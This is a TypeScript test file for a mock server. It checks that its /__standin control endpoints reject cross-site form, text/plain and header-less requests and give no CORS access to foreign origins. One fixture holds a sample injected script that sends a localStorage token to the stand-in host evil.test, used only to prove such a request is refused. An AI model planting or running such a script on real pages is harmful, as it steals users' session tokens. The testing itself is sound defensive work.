/*
 * Checks who may use the test controls under /__standin: a call needs the control header with its
 * right value, and a body has to be JSON. Every control call is crossed with the ways of sending
 * that lack one of these, and each pair must answer 403; the same calls sent properly must get
 * through. The app serves a real page from a temporary folder, so one test can also show that a
 * refused call left / unchanged. Data and faults are reset before each test through a control
 * call, so a broken reset fails the whole file.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { FastifyInstance, InjectOptions } from 'fastify'
import { buildStandin } from './app'
import { CONTROL, control } from './testing'

const APP_PAGE = '<!doctype html><title>Kestrava采购网</title>'
/**
 * Had the form been taken, this fault would answer / with its own script instead of the app page.
 */
const SCRIPT_PAGE = { path: '/', raw: '<script>fetch("//evil.test/?t=" + localStorage.atoken)</script>', contentType: 'text/html' }

let dir: string
let app: FastifyInstance
// The folder and its index.html are written before the app is built with that folder as distDir.
beforeAll(async () => {
  dir = mkdtempSync(join(tmpdir(), 'standin-control-'))
  writeFileSync(join(dir, 'index.html'), APP_PAGE)
  app = await buildStandin({ distDir: dir })
})
// The app closes first, so nothing is serving from the folder when it is removed.
afterAll(async () => {
  await app.close()
  rmSync(dir, { recursive: true, force: true })
})
beforeEach(async () => {
  await control(app, 'POST', '/__standin/reset')
})

/**
 * Label, method, address and optional body fields. Leaving the fields out marks a call without a
 * body, which decides the senders it is paired with.
 */
type Call = [string, 'GET' | 'POST' | 'DELETE', string, Record<string, string>?]
const CALLS: Call[] = [
  ['faults', 'POST', '/__standin/faults', { path: '/base/sysdata/unit', status: '500' }],
  ['clearing faults', 'DELETE', '/__standin/faults'],
  ['reset', 'POST', '/__standin/reset'],
  ['sms', 'GET', '/__standin/sms?mobile=13800000000'],
  ['members', 'GET', '/__standin/members'],
  ['token', 'POST', '/__standin/token', { unionid: 'wx-union-vip' }],
  ['wechat', 'POST', '/__standin/wechat', { unionid: 'wx-union-buyer' }],
]

/** what a page of another site can send without a preflight: no custom header, or a simple body type */
const SENDERS: [string, (fields: Record<string, string>) => Pick<InjectOptions, 'headers' | 'payload'>][] = [
  ['a JSON body without the header', (f) => ({ headers: { 'content-type': 'application/json' }, payload: JSON.stringify(f) })],
  ['the header with another value', (f) => ({ headers: { 'x-standin-control': 'true', 'content-type': 'application/json' }, payload: JSON.stringify(f) })],
  ['a form body', (f) => ({ headers: { ...CONTROL, 'content-type': 'application/x-www-form-urlencoded' }, payload: new URLSearchParams(f).toString() })],
  ['JSON sent as text/plain', (f) => ({ headers: { ...CONTROL, 'content-type': 'text/plain' }, payload: JSON.stringify(f) })],
  ['a multipart body', (f) => ({ headers: { ...CONTROL, 'content-type': 'multipart/form-data; boundary=x' }, payload: `--x\r\ncontent-disposition: form-data; name="path"\r\n\r\n${f.path ?? '/'}\r\n--x--\r\n` })],
]

describe('a control call', () => {
  // A call without fields has no body type to get wrong, so it is paired only with senders whose
  // label contains 'header'. Three calls with fields times five, plus four without times two, make
  // 23 cases. Rewording a label can change that number.
  const cases = CALLS.flatMap(([name, method, url, fields]) =>
    SENDERS.filter(([sender]) => fields || sender.includes('header')).map(([sender, make]) => [name, sender, method, url, make(fields ?? {})] as const),
  )

  it.each(cases)('%s with %s is refused with 403', async (_name, _sender, method, url, sent) => {
    const res = await app.inject({ method, url, ...sent })
    expect(res.statusCode).toBe(403)
    // Asks for at least one Chinese character in the message and leaves the wording free.
    expect(res.json()).toEqual({ code: 403, message: expect.stringMatching(/[\u4e00-\u9fff]/) })
  })

  it.each(CALLS)('%s with the header and JSON is taken', async (_name, method, url, fields) => {
    const res = await control(app, method, url, fields)
    // A 4xx other than 403 passes, because this test is about being let in and not about the
    // call's own result.
    expect(res.statusCode).toBeLessThan(500)
    expect(res.statusCode).not.toBe(403)
  })

  it('from a cross-site form installs nothing: / keeps serving the app', async () => {
    const res = await app.inject({ method: 'POST', url: '/__standin/faults', ...form(SCRIPT_PAGE) })
    expect(res.statusCode).toBe(403)
    // Looks at the effect as well as the status: the page must still be the exact text written to
    // the folder.
    const page = await app.inject({ url: '/' })
    expect(page.body).toBe(APP_PAGE)
  })

  it('is not shared with other origins, not even in a preflight', async () => {
    // The question a browser asks before a page of another origin may send the custom header.
    // Without the allow headers in the answer it does not send the real call.
    const preflight = await app.inject({
      method: 'OPTIONS',
      url: '/__standin/faults',
      headers: { origin: 'http://evil.test', 'access-control-request-method': 'POST', 'access-control-request-headers': 'x-standin-control,content-type' },
    })
    expect(preflight.headers['access-control-allow-origin']).toBeUndefined()
    expect(preflight.headers['access-control-allow-headers']).toBeUndefined()
    // The header is right, so the call is answered; without an allow-origin header a browser keeps
    // that answer from the foreign page.
    const answer = await app.inject({ url: '/__standin/members', headers: { ...CONTROL, origin: 'http://evil.test' } })
    expect(answer.statusCode).toBe(200)
    expect(answer.headers['access-control-allow-origin']).toBeUndefined()
  })
})

/**
 * Unlike the form sender above, this one also lacks the control header, just as a plain HTML form
 * would.
 */
function form(fields: Record<string, string>): Pick<InjectOptions, 'headers' | 'payload'> {
  return { headers: { 'content-type': 'application/x-www-form-urlencoded' }, payload: new URLSearchParams(fields).toString() }
}
